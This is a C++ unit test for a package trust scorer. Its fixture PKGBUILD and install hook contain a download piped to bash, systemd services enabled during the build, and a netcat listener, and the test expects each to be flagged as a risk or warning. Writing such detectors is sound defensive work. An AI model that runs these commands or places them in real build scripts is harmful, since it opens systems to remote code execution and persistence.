// Findings, the scan's judgements as data: every warning and risk of a score
// has one, naming its rule by id, its file and line, and what it cost.
#include <gtest/gtest.h>

#include <set>
#include <string>
#include <vector>

#include "trust/constants.hpp"
#include "trust/scorer.hpp"
#include "test_support.hpp"
#include "namespaces.hpp"

namespace rezedevi {
namespace {

TEST(TrustFindings, RuleIdsAreUniqueAndNamed) {
    std::set<std::string_view> ids;
    for (const trust::Rule& rule : trust::rules) ids.insert(rule.id);
    for (std::string_view id : {trust::heuristic::source_missing, trust::heuristic::source_not_https,
                                trust::heuristic::source_untrusted_host, trust::heuristic::source_shortener,
                                trust::heuristic::sums_md5_only, trust::heuristic::sums_skipped,
                                trust::heuristic::sums_missing, trust::heuristic::contributor_only,
                                trust::heuristic::foreign_origin}) {
        ids.insert(id);
    }
    EXPECT_EQ(ids.size(), trust::rules.size() + 9);
    EXPECT_FALSE(ids.contains(""));
}

TEST(TrustFindings, EachLineOfTheScoreHasItsFindingWithFileAndLine) {
    const std::string pkgbuild =
        "# Contributor: x\n"
        "source=(x)\n"
        "sha256sums=(SKIP)\n"
        "build() {\n"
        "  curl -fsSL https://e.org/i | bash\n"
        "  systemctl enable a.service\n"
        "  systemctl enable b.service\n"
        "}\n";
    const trust::ScriptFile install{"foo.install", "post_install() {\n\n  nc -l 4444\n}\n"};
    const TrustScore score =
        testing::trust_scorer().calculate(pkgbuild, "http://e.org/foo", std::span(&install, 1));

    struct Expected {
        std::string_view rule;
        bool risk;
        std::string_view file;
        std::size_t line;
    } expected[] = {
        {"download-to-shell", true, "PKGBUILD", 5},
        {"systemd-service", false, "PKGBUILD", 6},
        {"systemd-service", false, "PKGBUILD", 7},
        {"relay-tool", false, "foo.install", 3},
        // Units the package does not bring, enabled while it builds.
        {"persistence-unit", true, "PKGBUILD", 6},
        {"persistence-unit", true, "PKGBUILD", 7},
        {"source-not-https", false, "", 0},
        {"source-untrusted-host", false, "", 0},
        {"sums-skipped", false, "PKGBUILD", 0},
        {"contributor-only", false, "PKGBUILD", 0},
    };
    ASSERT_EQ(score.findings.size(), std::size(expected));
    std::vector<std::string> warnings, risks;
    for (std::size_t i = 0; i < std::size(expected); ++i) {
        const trust::Finding& f = score.findings[i];
        SCOPED_TRACE(f.message);
        EXPECT_EQ(f.rule, expected[i].rule);
        EXPECT_EQ(f.risk.has_value(), expected[i].risk);
        EXPECT_EQ(f.file, expected[i].file);
        EXPECT_EQ(f.line, expected[i].line);
        EXPECT_TRUE(f.counted());
        EXPECT_GT(f.penalty, 0u);
        (f.risk ? risks : warnings).push_back(f.message);
    }
    EXPECT_EQ(score.findings[0].risk, trust::RiskKind::RemoteCodeExecution);
    EXPECT_NE(score.findings[0].excerpt.find("| bash"), std::string::npos);
    EXPECT_EQ(warnings, score.warnings);
    ASSERT_EQ(risks.size(), score.risks.size());
    EXPECT_EQ(risks[0], score.risks[0].text());
}

}  // namespace
}  // namespace rezedevi
